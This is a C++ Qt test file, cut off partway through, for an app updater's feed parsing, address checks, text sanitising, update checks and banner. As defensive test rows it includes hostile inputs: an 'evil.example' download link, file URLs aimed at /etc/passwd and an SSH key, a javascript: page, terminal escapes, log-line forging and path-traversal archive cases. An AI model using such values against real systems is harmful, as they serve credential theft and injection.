/*
 * Tests an updater that reads a release feed, downloads and verifies a signed archive, swaps it in
 * for the installed bundle and relaunches, plus the banner state it exposes. Most tests build a
 * Rig, which starts a fake HTTP site, points the feed variable at it, installs a build-12 bundle
 * under a temporary root and hands out an Updater::Setup whose callbacks only count calls. A test
 * calls prepare() before setup(), offers a release, then awaits check() before install(), since
 * install has nothing to act on until a check has found a newer build. Results are judged by the
 * exact user-facing message, by new lines in the shared log, by snapshots of the bundle and by
 * listings of every name under the root. Some helpers read /proc and use flock, so they assume
 * Linux.
 */
#include "support/BundleKit.h"
#include "support/TestEnv.h"

#include "update/Bundle.h"
#include "update/Updater.h"
#include "engines/Net.h"
#include "fakes/FakeHttpService.h"
#include "keys/TestKeys.h"
#include "core/Log.h"
#include "platform/AppAudioCapture.h"

#include <QCoroTask>
#include <QDir>
#include <QDirIterator>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QSysInfo>
#include <QTemporaryDir>
#include <QTimer>

#include <algorithm>
#include <csignal>
#include <fcntl.h>
#include <sys/file.h>
#include <unistd.h>

using BundleKit::Member;

namespace {

// Folder name of the installed bundle and of every release bundle; the lock and the leftovers the
// tests expect beside it are this name with a leading dot and a suffix.
const QString kApp = QStringLiteral("Ombry Voice.app");
// The fake site serves the archive at this path, while releaseJson's link names another host: the
// download address keeps only the link's path on the feed's own site, as downloadAddress_data
// shows.
const QString kArchivePath = QStringLiteral("/releases/ombry-1.3.0.tar.gz");

// Messages compared exactly against Updater::error(), so any change to the updater's wording must
// be made here too.
const QString kNoLink = QStringLiteral("Lien de téléchargement absent.");
const QString kRefusedBySite = QStringLiteral("Téléchargement refusé par le site.");
const QString kNoApp = QStringLiteral("Le fichier téléchargé ne contient pas l'appli.");
// A prefix only; the tests append the archive's specific reason, such as an unreadable archive or
// a member with an absolute path.
const QString kRefused = QStringLiteral("Le fichier téléchargé est refusé : ");
const QString kBadSignature = QStringLiteral("La signature de la nouvelle version n'est pas valide.");
const QString kNotNewer = QStringLiteral("La version téléchargée n'est pas plus récente que celle installée.");
const QString kTooBig = QStringLiteral("Le fichier téléchargé est trop volumineux.");
const QString kBusy = QStringLiteral("Une autre installation de la mise à jour est déjà en cours.");
const QString kUnsigned = QStringLiteral("Paquet refusé : non signé");
const QString kRedirected = QStringLiteral("Téléchargement redirigé ailleurs : refusé");
// Shown when the new bundle is in place but no relaunch helper could be started.
const QString kNextStart =
    QStringLiteral("La mise à jour est installée : elle sera utilisée au prochain démarrage d'Ombry Voice.");

// Carries all five keys decode() requires; the single download entry is keyed by this machine's
// CPU architecture so the updater finds a link. Build 13 is one above the Rig's running build 12,
// so a check of the default release reports it newer.
QJsonObject releaseJson(const QString &version = QStringLiteral("1.3.0"), qint64 build = 13,
                        const QString &link = QStringLiteral("https://cdn.example.org") + kArchivePath)
{
    // The build goes in as an integer; decode refuses it as a string or with a fraction, so
    // callers pass whole numbers.
    return {{QStringLiteral("version"), version},
            {QStringLiteral("build"), build},
            {QStringLiteral("notes"), QJsonArray{QStringLiteral("Dictée plus rapide"), QStringLiteral("Corrections")}},
            {QStringLiteral("page"), QStringLiteral("https://ombry.example/notes/1.3.0")},
            {QStringLiteral("downloads"), QJsonObject{{QSysInfo::currentCpuArchitecture(), link}}}};
}

// Tests read the size before an action and take mid() afterwards, so only the lines that action
// logged are searched.
QString logText()
{
    // Lets the lines just logged reach the file before it is read; otherwise a search right after
    // an action could miss them.
    Log::waitUntilWritten();
    return QString::fromUtf8(TestEnv::readFile(Log::path()));
}

// A process id that no longer runs.
qint64 deadPid()
{
    // Runs /bin/true to the end, so the id it had belongs to a process that has ended.
    QProcess process;
    process.start(QStringLiteral("/bin/true"), {});
    process.waitForFinished();
    // Falls back to 999999 whenever processId() reports 0.
    return process.processId() ? process.processId() : 999999;
}

// What a test installation runs against: an installed bundle of build 12, a
// fake site answering the feed and the download, and a private work root.
struct Rig
{
    // Declared first on purpose: the path members below are initialised from root.path() in
    // declaration order, and removing the directory at destruction takes every file the test made
    // with it.
    QTemporaryDir root;
    FakeHttpService site;
    // The installed bundle lives here, so the lock and leftovers beside it are listed by reading
    // this folder.
    QString apps = root.path() + QStringLiteral("/apps");
    QString bundle = apps + QLatin1Char('/') + kApp;
    // Passed as Setup::workRoot; installRefused expects this folder to exist after a download but
    // to be empty again.
    QString workRoot = root.path() + QStringLiteral("/cache/Ombry Voice");
    // Exported as OMBRY_TEST_MARK; the bundled programs write into it, so its content tells which
    // build started ("ancienne" for the installed one).
    QString mark = root.path() + QStringLiteral("/mark");
    // The relaunch helper runs through a shell that notes its process id first.
    QString shell = root.path() + QStringLiteral("/relaunch-shell");
    // One line per helper started, appended by the wrapper shell.
    QString shellPids = root.path() + QStringLiteral("/relaunch.pids");
    // Incremented by Setup::quit instead of ending the test process; one quit means the install
    // handed over to a relaunch.
    int quits = 0;
    // Every URL given to Setup::openUrl, in order.
    QList<QUrl> opened;

    // Returns false at the first step that fails, so callers wrap it in QVERIFY; the feed variable
    // it sets is cleared again by init() before the next test.
    bool prepare()
    {
        if (!site.start())
            return false;
        // The only feed the Updater consults; init() unsets it, which is why every test needing a
        // feed calls prepare().
        qputenv("OMBRY_UPDATES_URL", site.url().toUtf8());
        qputenv("OMBRY_TEST_MARK", QFile::encodeName(mark));
        const QString pidFile = root.path() + QStringLiteral("/old.pid");
        // The pid file starts with the id of an ended process; relaunchWaitsForTheOldProcess
        // writes a live id into the same file.
        qputenv("OMBRY_TEST_PIDFILE", QFile::encodeName(pidFile));
        // $$ is the wrapper's own id, and exec keeps that id, so each line in shellPids is the pid
        // of the helper itself, which lets relaunchesEnded and relaunchWaits find it in /proc.
        const QByteArray noting = "#!/bin/sh\necho $$ >> '" + QFile::encodeName(shellPids) + "'\nexec /bin/sh \"$@\"\n";
        return TestEnv::writeFile(pidFile, QByteArray::number(deadPid()))
            && TestEnv::writeFile(shell, noting)
            && QFile::setPermissions(shell, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner)
            && BundleKit::make(bundle, Bundle::kIdentifier, QStringLiteral("1.2.0"), QStringLiteral("12"),
                               {{QStringLiteral("ombry-voice"), {"#!/bin/sh\necho ancienne > \"$OMBRY_TEST_MARK\"\n", true}}});
    }

    Updater::Setup setup()
    {
        // The fields not set here keep their defaults; tests change single fields on the returned
        // copy.
        Updater::Setup s;
        s.bundle = bundle;
        s.executable = QStringLiteral("ombry-voice");
        s.runningBuild = 12;
        s.publicKey = TestKeys::publicKey();
        s.workRoot = workRoot;
        // An ended process, so the relaunch helper has nothing to wait for unless a test replaces
        // this id.
        s.pid = deadPid();
        s.shell = shell;
        // Captures this: the Rig must outlive every Updater built from the Setup, which holds
        // because each test declares the Rig first.
        s.quit = [this] { ++quits; };
        // Reports success, so openPage's result depends only on the updater's own check of the
        // page.
        s.openUrl = [this](const QUrl &url) {
            opened.append(url);
            return true;
        };
        return s;
    }

    // A signed release bundle, packed; `change` spoils it in one way.
    QByteArray release(const QString &version = QStringLiteral("1.3.0"), const QString &build = QStringLiteral("13"),
                       const QByteArray &key = TestKeys::secretKey(), bool withProgram = true)
    {
        // The bundle is built in its own temporary directory, removed on return; only the packed
        // bytes survive.
        QTemporaryDir dir;
        const QString app = dir.path() + QLatin1Char('/') + kApp;
        QMap<QString, BundleKit::File> files{{QStringLiteral("lib/notes.txt"), {"nouveautés", false}}};
        // Passing false yields a correctly signed bundle without its executable, which the updater
        // must still refuse.
        if (withProgram)
            files.insert(QStringLiteral("ombry-voice"), {BundleKit::markerProgram(), true});
        BundleKit::make(app, Bundle::kIdentifier, version, build, files);
        // Signing after the files are written; a key other than TestKeys::secretKey() gives a
        // valid signature that the Setup's public key does not accept.
        Bundle::sign(app, key);
        return BundleKit::pack(app);
    }

    // Answers the feed path with this object as JSON.
    void offer(const QJsonObject &release) { site.on("GET", QStringLiteral("/api/updates"), ScriptedReply::json(release)); }

    // The archive and, unless `signer` is empty, its signature beside it.
    void serve(const QByteArray &archive, int status = 200, const QByteArray &signer = TestKeys::secretKey(),
               const QString &path = kArchivePath)
    {
        // The archive goes out with the status given, so a 404 body can stand in for an archive.
        ScriptedReply reply = ScriptedReply::text(archive, status);
        reply.contentType = "application/gzip";
        site.on("GET", path, reply);
        // An empty signer registers no .sig reply at all, the case of an archive with no detached
        // signature.
        if (!signer.isEmpty())
            site.on("GET", path + QStringLiteral(".sig"), ScriptedReply::text(BundleKit::signatureOf(archive, signer)));
    }

    // The name lands in the apps folder as a hidden entry: a dot, the bundle's folder name, then
    // the suffix, as the sweep test expects.
    QString beside(const QString &suffix) const { return Updater::besideBundle(bundle, suffix); }

    // The relaunch helpers started so far, by process id.
    QList<qint64> relaunches() const
    {
        QList<qint64> pids;
        // Split on newlines; the empty piece after the final newline is skipped.
        for (const QByteArray &line : TestEnv::readFile(shellPids).split('\n'))
            if (!line.isEmpty())
                pids << line.toLongLong();
        return pids;
    }
    // Whether `count` helpers were started and all of them have ended.
    bool relaunchesEnded(int count) const
    {
        // The count must match exactly; a process with no /proc entry (0), a zombie ('Z') or a
        // dead one ('X') counts as ended.
        const QList<qint64> pids = relaunches();
        return pids.size() == count && std::none_of(pids.cbegin(), pids.cend(), [](qint64 pid) {
                   const char state = stateOf(pid);
                   return state != 0 && state != 'Z' && state != 'X';
               });
    }
    // Whether the one helper started sleeps in a child of its own (it waits).
    bool relaunchWaits() const
    {
        const QList<qint64> pids = relaunches();
        if (pids.size() != 1)
            return false;
        // Walks every process in /proc looking for a child of the one helper whose command name is
        // sleep, the sign the helper is polling the old process.
        for (const QString &entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs | QDir::NoDotAndDotDot)) {
            if (CaptureMatch::parentPid(entry.toLongLong()) == pids.first()
                && TestEnv::readFile(QStringLiteral("/proc/") + entry + QStringLiteral("/comm")).trimmed() == "sleep")
                return true;
        }
        return false;
    }
    // The state letter of a process; 0 when there is none.
    static char stateOf(qint64 pid)
    {
        // The command name in /proc/<pid>/stat sits in parentheses and may itself hold spaces or
        // ')', so the state is found from the last ')'. For "1234 (sh) S 1 ..." the ')' is at 8
        // and the state 'S' at 10; a missing or short file gives 0.
        const QByteArray stat = TestEnv::readFile(QStringLiteral("/proc/%1/stat").arg(pid));
        const qsizetype close = stat.lastIndexOf(')');
        return close >= 0 && close + 2 < stat.size() ? stat.at(close + 2) : 0;
    }

    // Every name under the test root, to see that nothing was left or escaped.
    QStringList everything() const
    {
        QStringList names;
        // Hidden and system entries are included so dot-named leftovers and the lock file show up.
        QDirIterator it(root.path(), QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                        QDirIterator::Subdirectories);
        while (it.hasNext())
            names.append(QDir(root.path()).relativeFilePath(it.next()));
        // Sorted so the list can be compared with an expected list built in another order.
        names.sort();
        return names;
    }
};

// Each value breaks the offer or the archive in one way; installRefused_data pairs it with the
// message expected and with whether the archive was requested.
enum class Spoil {
    HttpLink,
    NoLinkForThisMachine,
    Refused404,
    NotAnArchive,
    TamperedFile,
    Unsigned,
    OtherKey,
    ParentMember,
    AbsoluteMember,
    SymbolicLinkMember,
    HardLinkMember,
    NoAppFolder,
    NoProgram,
    NotNewer,
    TooLarge,
};

// What a release does that the updater must not trust blindly.
enum class Trial {
    // Matched in releaseOutcome_data to the error, the build left in place, the program that
    // started and the journal line.
    UnsignedDeepArchive,
    OtherKeyNotAnArchive,
    RedirectedElsewhere,
    RedirectedWithinTheSite,
    ExitsAtOnce,
    StartsWell,
};

// Holds the bundle's lock the way a running installation or relaunch does.
struct HeldLock
{
    int fd;
    // A directory is opened read-only with O_DIRECTORY, anything else read-write and created if
    // missing; O_CLOEXEC keeps child processes such as the relaunch helper from inheriting the
    // descriptor and with it the lock.
    explicit HeldLock(const QString &path)
        : fd(::open(QFile::encodeName(path).constData(),
                    QFileInfo(path).isDir() ? O_RDONLY | O_DIRECTORY | O_CLOEXEC : O_RDWR | O_CREAT | O_CLOEXEC, 0644))
    {
    }
    // Closing the descriptor releases the flock, so the lock lasts exactly as long as the object.
    ~HeldLock() { ::close(fd); }
    // Calling held() is what takes the lock: a non-blocking exclusive flock that fails if another
    // descriptor holds it, or if the open failed (fd -1).
    bool held() const { return fd >= 0 && ::flock(fd, LOCK_EX | LOCK_NB) == 0; }
};

QStringList hiddenAndShown(const QString &folder)
{
    // Unsorted by the caller; dot entries are included so the lock and leftovers beside the bundle
    // appear.
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
}

} // namespace

// Lets these types be QTest data columns read back with QFETCH.
Q_DECLARE_METATYPE(Spoil)
Q_DECLARE_METATYPE(Trial)
Q_DECLARE_METATYPE(Updater::Step)

class TestUpdater : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void init()
    {
        // Runs before each test function, so a base set by feedAddress or checkFailures never
        // carries into the next test.
        qunsetenv("OMBRY_UPDATES_URL");
    }

    void decode_data()
    {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<bool>("decodes");
        const QJsonObject full = releaseJson();
        // Each row copies the complete object and removes or replaces exactly one key, so a
        // refusal can only come from that key.
        auto without = [&full](const char *key) {
            QJsonObject o = full;
            o.remove(QString::fromLatin1(key));
            return QJsonDocument(o).toJson();
        };
        auto with = [&full](const char *key, const QJsonValue &value) {
            QJsonObject o = full;
            o.insert(QString::fromLatin1(key), value);
            return QJsonDocument(o).toJson();
        };
        QTest::newRow("complete") << QJsonDocument(full).toJson() << true;
        QTest::newRow("extra key") << with("channel", QStringLiteral("beta")) << true;
        QTest::newRow("no notes at all in the list") << with("notes", QJsonArray()) << true;
        // The serialized text contains "13" only as the build, so the replace gives "13.0": a
        // whole number written as a double, which decode accepts, unlike 13.5.
        QTest::newRow("whole number written with a point") << QByteArray(with("build", 13).replace("13", "13.0")) << true;
        // One row per required key; missing any one of the five is refused.
        for (const char *key : {"version", "build", "notes", "page", "downloads"})
            QTest::newRow(qPrintable(QStringLiteral("without ") + QLatin1String(key))) << without(key) << false;
        QTest::newRow("build in quotes") << with("build", QStringLiteral("13")) << false;
        QTest::newRow("build with a fraction") << with("build", 13.5) << false;
        QTest::newRow("version as a number") << with("version", 13) << false;
        QTest::newRow("a note that is not text") << with("notes", QJsonArray{QStringLiteral("a"), 2}) << false;
        QTest::newRow("notes as one text") << with("notes", QStringLiteral("a")) << false;
        QTest::newRow("a link that is not text") << with("downloads", QJsonObject{{QStringLiteral("x86_64"), 1}}) << false;
        QTest::newRow("page as null") << with("page", QJsonValue::Null) << false;
        // A JSON array at the top level is refused even when it holds a release-like object.
        QTest::newRow("an array") << QByteArray("[{\"version\":\"1\"}]") << false;
        QTest::newRow("not JSON") << QByteArray("<html>erreur</html>") << false;
        QTest::newRow("empty") << QByteArray() << false;
    }

    void decode()
    {
        QFETCH(QByteArray, body);
        QFETCH(bool, decodes);
        // decode works on raw bytes and returns an empty optional rather than a partial release.
        const auto release = Updater::decode(body);
        QCOMPARE(release.has_value(), decodes);
        // Field values are checked only for rows that kept the two default notes; rows that
        // replaced the notes list are judged on acceptance alone.
        if (release && QJsonDocument::fromJson(body).object().value(QStringLiteral("notes")).toArray().size() == 2) {
            QCOMPARE(release->version, QStringLiteral("1.3.0"));
            QCOMPARE(release->build, qint64(13));
            QCOMPARE(release->notes, (QStringList{QStringLiteral("Dictée plus rapide"), QStringLiteral("Corrections")}));
            QCOMPARE(release->page, QStringLiteral("https://ombry.example/notes/1.3.0"));
            QCOMPARE(release->downloads.value(QSysInfo::currentCpuArchitecture()),
                     QStringLiteral("https://cdn.example.org") + kArchivePath);
        }
    }

    void feedAddress_data()
    {
        QTest::addColumn<QString>("base");
        QTest::addColumn<QString>("address"); // empty: the base is refused
        // The address is the base path with "api/updates" appended, a slash added when missing,
        // and the query replaced by app=voice whatever the base carried.
        QTest::newRow("site root") << QStringLiteral("https://ombry.example")
                                   << QStringLiteral("https://ombry.example/api/updates?app=voice");
        QTest::newRow("path with slash") << QStringLiteral("https://ombry.example/v/")
                                         << QStringLiteral("https://ombry.example/v/api/updates?app=voice");
        QTest::newRow("path without slash") << QStringLiteral("https://ombry.example/v")
                                            << QStringLiteral("https://ombry.example/v/api/updates?app=voice");
        QTest::newRow("base query replaced") << QStringLiteral("https://ombry.example/?app=other&x=1")
                                             << QStringLiteral("https://ombry.example/api/updates?app=voice");
        QTest::newRow("plain http elsewhere") << QStringLiteral("http://ombry.example") << QString();
        QTest::newRow("plain http on loopback") << QStringLiteral("http://127.0.0.1:8080")
                                                << QStringLiteral("http://127.0.0.1:8080/api/updates?app=voice");
        QTest::newRow("plain http on localhost") << QStringLiteral("http://localhost:8080")
                                                 << QStringLiteral("http://localhost:8080/api/updates?app=voice");
        QTest::newRow("plain http on IPv6 loopback") << QStringLiteral("http://[::1]:8080")
                                                     << QStringLiteral("http://[::1]:8080/api/updates?app=voice");
        QTest::newRow("plain http on a lookalike") << QStringLiteral("http://127.0.0.1.ombry.example") << QString();
        QTest::newRow("ftp") << QStringLiteral("ftp://ombry.example") << QString();
        QTest::newRow("not an address") << QStringLiteral("ombry") << QString();
    }

    void feedAddress()
    {
        QFETCH(QString, base);
        QFETCH(QString, address);
        qputenv("OMBRY_UPDATES_URL", base.toUtf8());
        // feedBase reads OMBRY_UPDATES_URL, which is why the variable is set just before.
        const std::optional<QUrl> accepted = Updater::feedBase();
        QCOMPARE(accepted.has_value(), !address.isEmpty());
        if (accepted)
            QCOMPARE(Updater::feedAddress(*accepted).toString(QUrl::FullyEncoded), address);
    }

    void downloadAddress_data()
    {
        QTest::addColumn<QString>("link");
        QTest::addColumn<QString>("address");
        const QString base = QStringLiteral("https://ombry.example/site/");
        // Only the link's path is kept, on the base's scheme and host; query and fragment are
        // dropped, and the base's own path "/site/" is not prefixed.
        QTest::newRow("another host: same path on our site")
            << QStringLiteral("https://evil.example/releases/ombry.tar.gz?x=1#f")
            << QStringLiteral("https://ombry.example/releases/ombry.tar.gz");
        // Dot segments are resolved first: "/a/../releases/./ombry.tar.gz" becomes
        // "/releases/ombry.tar.gz" before being placed on the base's host.
        QTest::newRow("dot segments resolved") << QStringLiteral("https://cdn.example/a/../releases/./ombry.tar.gz")
                                               << QStringLiteral("https://ombry.example/releases/ombry.tar.gz");
        // The link itself must be an absolute https address with a path; http, file, relative,
        // path-less and unparseable links give no address.
        QTest::newRow("plain http") << QStringLiteral("http://ombry.example/releases/ombry.tar.gz") << QString();
        QTest::newRow("file scheme") << QStringLiteral("file:///etc/passwd") << QString();
        QTest::newRow("relative link") << QStringLiteral("/releases/ombry.tar.gz") << QString();
        QTest::newRow("no path") << QStringLiteral("https://cdn.example") << QString();
        QTest::newRow("not an address") << QStringLiteral("https://cdn.example:port/x") << QString();
        QTest::newRow("missing for this machine") << QString() << QString();
    }

    void downloadAddress()
    {
        QFETCH(QString, link);
        QFETCH(QString, address);
        Updater::Release release;
        // A null link leaves this architecture without an entry; the entry for another
        // architecture is always present and must never be used instead.
        if (!link.isNull())
            release.downloads.insert(QSysInfo::currentCpuArchitecture(), link);
        release.downloads.insert(QStringLiteral("arm64-other"), QStringLiteral("https://ombry.example/other.tar.gz"));
        const auto url = Updater::downloadAddress(release, QUrl(QStringLiteral("https://ombry.example/site/")),
                                                  QSysInfo::currentCpuArchitecture());
        QCOMPARE(url.has_value(), !address.isEmpty());
        if (url)
            QCOMPARE(url->toString(), address);
    }

    void openPage_data()
    {
        QTest::addColumn<QString>("page");
        QTest::addColumn<bool>("opens");
        // Only http and https pages with a host can be opened; other schemes, a missing host and
        // empty text are refused.
        QTest::newRow("https") << QStringLiteral("https://ombry.example/notes") << true;
        QTest::newRow("http") << QStringLiteral("http://ombry.example/notes") << true;
        QTest::newRow("file") << QStringLiteral("file:///home/user/.ssh/id_rsa") << false;
        QTest::newRow("javascript") << QStringLiteral("javascript:alert(1)") << false;
        QTest::newRow("mailto") << QStringLiteral("mailto:a@b.example") << false;
        QTest::newRow("https without host") << QStringLiteral("https:///notes") << false;
        QTest::newRow("not an address") << QStringLiteral("ceci n'est pas une adresse") << false;
        QTest::newRow("empty") << QString() << false;
    }

    void openPage()
    {
        QFETCH(QString, page);
        QFETCH(bool, opens);
        Rig rig;
        QVERIFY(rig.prepare());
        QJsonObject release = releaseJson();
        release.insert(QStringLiteral("page"), page);
        rig.offer(release);
        // The page reaches the updater only through the feed, so a check must run before it can be
        // judged.
        Updater updater(rig.setup());
        QVERIFY(QCoro::waitFor(updater.check()));
        QCOMPARE(updater.pageOpenable(), opens);
        // pageOpenable and openPage must agree, and openUrl is called only when allowed, with the
        // page text unchanged.
        QCOMPARE(updater.openPage(), opens);
        QCOMPARE(rig.opened.size(), opens ? 1 : 0);
        if (opens)
            QCOMPARE(rig.opened.first().toString(), page);
    }

    void printable_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("shown");
        QTest::newRow("plain") << QStringLiteral("1.3.0") << QStringLiteral("1.3.0");
        // Only the control character is removed; the printable "[2J" after it stays.
        QTest::newRow("terminal escape") << QStringLiteral("1.3.0\x1b[2J") << QStringLiteral("1.3.0[2J");
        QTest::newRow("line break forging a log line")
            << QStringLiteral("1.3.0\n2030-01-01 mise à jour installée : 9") << QStringLiteral("1.3.02030-01-01 mise à jour installée : 9");
        // A direction override is removed like other controls, while letters with accents stay.
        QTest::newRow("direction override") << QStringLiteral("1.3.0\u202Egpj.exe") << QStringLiteral("1.3.0gpj.exe");
        QTest::newRow("C1 control") << QStringLiteral("a\u0085b") << QStringLiteral("ab");
        QTest::newRow("accents stay") << QStringLiteral("Été 2025") << QStringLiteral("Été 2025");
        // The result is cut to 200 characters.
        QTest::newRow("long text cut") << QString(300, QLatin1Char('v')) << QString(200, QLatin1Char('v'));
    }

    void printable()
    {
        QFETCH(QString, text);
        QFETCH(QString, shown);
        QCOMPARE(Updater::printable(text), shown);
    }

    void check_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<bool>("newer");
        // Every row runs after a first check that found 1.3.0, so 1.3.0 here means the earlier
        // offer was kept.
        QTest::addColumn<QString>("available"); // version after the check; "" none
        QTest::addColumn<QString>("logged");    // empty: nothing new in the log

        const QByteArray later = QJsonDocument(releaseJson(QStringLiteral("1.4.0"), 14)).toJson();
        QTest::newRow("newer build") << 200 << later << true << QStringLiteral("1.4.0")
                                     << QStringLiteral("mise à jour disponible : 1.4.0");
        // A build equal to or below the running 12 clears the offer and logs nothing.
        QTest::newRow("same build clears the offer") << 200 << QJsonDocument(releaseJson(QStringLiteral("1.2.0"), 12)).toJson()
                                                     << false << QString() << QString();
        QTest::newRow("older build clears the offer") << 200 << QJsonDocument(releaseJson(QStringLiteral("1.1.0"), 11)).toJson()
                                                      << false << QString() << QString();
        // A 304, a server error and an unusable body all return false yet keep the earlier offer.
        QTest::newRow("not modified") << 304 << QByteArray() << false << QStringLiteral("1.3.0") << QString();
        QTest::newRow("server error") << 500 << later << false << QStringLiteral("1.3.0") << QString();
        QJsonObject quoted = releaseJson(QStringLiteral("1.4.0"), 14);
        quoted.insert(QStringLiteral("build"), QStringLiteral("14"));
        QTest::newRow("build in quotes") << 200 << QJsonDocument(quoted).toJson() << false << QStringLiteral("1.3.0") << QString();
        QJsonObject extra = releaseJson(QStringLiteral("1.4.0"), 14);
        extra.insert(QStringLiteral("signature"), QStringLiteral("x"));
        QTest::newRow("extra key") << 200 << QJsonDocument(extra).toJson() << true << QStringLiteral("1.4.0")
                                   << QStringLiteral("mise à jour disponible : 1.4.0");
        // The version is stored as received, but the log shows its printable form; the newline
        // after "[31m" is the log line's own end.
        QTest::newRow("version with control characters")
            << 200 << QJsonDocument(releaseJson(QStringLiteral("1.4.0\n\x1b[31m"), 14)).toJson() << true
            << QStringLiteral("1.4.0\n\x1b[31m") << QStringLiteral("mise à jour disponible : 1.4.0[31m\n");
    }

    void check()
    {
        QFETCH(int, status);
        QFETCH(QByteArray, body);
        QFETCH(bool, newer);
        QFETCH(QString, available);
        QFETCH(QString, logged);

        Rig rig;
        QVERIFY(rig.prepare());
        Updater updater(rig.setup());
        // A first check finds 1.3.0.
        rig.site.enqueue("GET", QStringLiteral("/api/updates"), ScriptedReply::json(releaseJson()));
        QVERIFY(QCoro::waitFor(updater.check()));
        QCOMPARE(updater.version(), QStringLiteral("1.3.0"));

        QSignalSpy changes(&updater, &Updater::availableChanged);
        const qsizetype logBefore = logText().size();
        ScriptedReply reply = ScriptedReply::text(body, status);
        reply.contentType = "application/json";
        rig.site.enqueue("GET", QStringLiteral("/api/updates"), reply);
        QCOMPARE(QCoro::waitFor(updater.check()), newer);
        QCOMPARE(updater.hasRelease(), !available.isEmpty());
        QCOMPARE(updater.version(), available);
        // availableChanged fires only when the offer changes, to 1.4.0 or to none; a kept 1.3.0
        // emits nothing.
        QCOMPARE(changes.size(), available == QStringLiteral("1.3.0") ? 0 : 1);
        const QString added = logText().mid(logBefore);
        // With nothing expected, the new log text must not mention an update at all.
        if (logged.isEmpty())
            QVERIFY2(!added.contains(QStringLiteral("mise à jour")), qPrintable(added));
        else
            QVERIFY2(added.contains(logged), qPrintable(added));

        // Every request carries one query item, app=voice.
        for (const RecordedRequest &request : rig.site.requests(QStringLiteral("/api/updates"))) {
            QCOMPARE(request.method, QByteArray("GET"));
            QCOMPARE(request.rawQuery, QStringLiteral("app=voice"));
        }
        // Exactly two feed requests: each check sends one, with no retry.
        QCOMPARE(rig.site.count(QStringLiteral("/api/updates")), 2);
    }

    void checkFailures_data()
    {
        QTest::addColumn<QString>("base");
        QTest::addColumn<QString>("failure");
        // A null base unsets the variable; "@SITE@" is replaced with the fake site's address when
        // the row runs.
        QTest::newRow("no feed configured") << QString()
                                            << QStringLiteral("Aucun flux de mises à jour n'est configuré (OMBRY_UPDATES_URL).");
        QTest::newRow("plain http elsewhere") << QStringLiteral("http://ombry.example")
                                              << QStringLiteral("Adresse du flux de mises à jour refusée : https est requis.");
        // Port 9 on loopback has no listener here, so the connection fails outright.
        QTest::newRow("nobody listening") << QStringLiteral("http://127.0.0.1:9") << QStringLiteral("Le service est injoignable");
        // The bare site has no reply registered for this path, so it answers 404.
        QTest::newRow("not found") << QStringLiteral("@SITE@") << QStringLiteral("Le flux de mises à jour a répondu 404.");
        QTest::newRow("notes of 200 MB") << QStringLiteral("@SITE@/big") << QStringLiteral("Le flux de mises à jour est trop volumineux.");
        // Every byte within the idle limit, the whole far past the check's own.
        QTest::newRow("trickling without a length") << QStringLiteral("@SITE@/slow") << QStringLiteral("Le service ne répond pas");
    }

    void checkFailures()
    {
        QFETCH(QString, base);
        QFETCH(QString, failure);
        FakeHttpService site;
        QVERIFY(site.start());
        // A release whose notes alone pass the bound (smaller here, the same rule).
        QJsonObject big = releaseJson();
        // 300 KiB of notes goes past the bound the updater applies to the feed body.
        big.insert(QStringLiteral("notes"), QJsonArray{QString(300 * 1024, QLatin1Char('n'))});
        site.on("GET", QStringLiteral("/big/api/updates"), ScriptedReply::json(big));
        ScriptedReply slow = ScriptedReply::json(releaseJson());
        slow.dripMs = 5;
        // No length and 5 ms a byte: the body arrives steadily but too slowly for the check's
        // overall limit.
        slow.noLength = true;
        site.on("GET", QStringLiteral("/slow/api/updates"), slow);
        Net::setTimeScale(0.01); // the check's 60 s are 0.6 s; the feed takes some 2 s
        // The guard puts the scale back even when a QCOMPARE returns early, so a failed row cannot
        // slow every later test.
        const auto restore = qScopeGuard([] { Net::setTimeScale(1); });
        if (base.isNull())
            qunsetenv("OMBRY_UPDATES_URL");
        else
            qputenv("OMBRY_UPDATES_URL", QString(base).replace(QStringLiteral("@SITE@"), site.url()).toUtf8());
        // A default Setup: checkFeed works without a bundle, a key or callbacks.
        Updater updater(Updater::Setup{});
        const Updater::CheckResult result = QCoro::waitFor(updater.checkFeed());
        QCOMPARE(result.newer, false);
        QCOMPARE(result.failure, failure);
        QVERIFY(!updater.hasRelease());
    }

    // The banner: title, second line, button, closing.
    void banner()
    {
        Rig rig;
        QVERIFY(rig.prepare());
        Updater::Setup setup = rig.setup();
        int downloads = 0; // installs that went as far as asking for the signature
        // Counts arrivals at Step::Signature, the first download step, as install attempts.
        setup.reached = [&downloads](Updater::Step at) { downloads += at == Updater::Step::Signature ? 1 : 0; };
        Updater updater(setup);
        QVERIFY(!updater.bannerVisible());
        QCOMPARE(updater.title(), QString());

        QJsonObject noNotes = releaseJson();
        noNotes.insert(QStringLiteral("notes"), QJsonArray());
        rig.site.enqueue("GET", QStringLiteral("/api/updates"), ScriptedReply::json(noNotes));
        QVERIFY(QCoro::waitFor(updater.check()));
        QVERIFY(updater.bannerVisible());
        QCOMPARE(updater.title(), QStringLiteral("Ombry Voice 1.3.0 est disponible"));
        QCOMPARE(updater.detail(), QString());
        QCOMPARE(updater.installLabel(), QStringLiteral("Mettre à jour"));

        rig.offer(releaseJson());
        QVERIFY(QCoro::waitFor(updater.check()));
        QCOMPARE(updater.detail(), QStringLiteral("Dictée plus rapide"));
        QVERIFY(!updater.detailIsError());

        // While the download hangs: "Installation…", and a second click does nothing.
        rig.serve(rig.release());
        // The archive reply is replaced by one that never answers while serve's .sig reply stays,
        // so the install gets past the signature and hangs on the archive.
        rig.site.on("GET", kArchivePath, ScriptedReply::hanging());
        QSignalSpy installing(&updater, &Updater::installingChanged);
        // startInstall returns at once, unlike the awaited install(), so installing() is already
        // true on the next line.
        updater.startInstall();
        QVERIFY(updater.installing());
        QCOMPARE(updater.installLabel(), QStringLiteral("Installation…"));
        QVERIFY(rig.site.waitForRequests(1, TestEnv::kStateBoundMs, kArchivePath));
        // Ignored because an install is running.
        updater.startInstall();
        // A second download would begin on this thread, before any request.
